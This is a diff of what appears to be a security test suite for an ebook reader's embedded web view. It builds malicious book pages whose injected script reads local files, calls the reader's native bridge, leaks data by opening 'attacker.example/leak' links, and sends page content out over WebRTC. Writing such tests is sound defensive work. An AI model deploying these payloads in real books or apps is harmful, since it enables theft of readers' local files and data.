@@ -84,7 +84,7 @@ TestCase {
                + "try{var x=new XMLHttpRequest();x.open('GET','" + fileUrl(files.text) + "',false);x.send();"
                + "top.document.documentElement.setAttribute('data-read-" + tag + "',String(x.responseText))}catch(e){}"
                + "try{top.qtBridge.log('book reached the bridge: " + tag + "')}catch(e){}"
-               + "try{top.qtBridge.rootHtmlUpdateScroll(0," + (moveTo || movedTo) + ",false)}catch(e){}"
+               + "try{top.qtBridge.rootHtmlUpdateScroll(0," + (moveTo || movedTo) + ",false,1e15,1)}catch(e){}"
                + "try{top.qtBridge.didClickLink({url:'https://attacker.example/leak?" + tag + "',external:true})}"
                + "catch(e){}"
     }
@@ -286,7 +286,7 @@ TestCase {
             // One that would call the bridge: move the stored position, open
             // an address.
             { file: "bridge.xhtml", type: X,
-              content: xhtml("", "<script>" + payload("bridge") + "top.qtBridge.rootHtmlReady();</script>") },
+              content: xhtml("", "<script>" + payload("bridge") + "top.qtBridge.rootHtmlReady(1);</script>") },
             // One that would send what the page holds over WebRTC.
             { file: "webrtc.xhtml", type: X, content: xhtml("<script>" + rtcPayload("book") + "</script>", "") },
             // One that would register a service worker for the reader page.
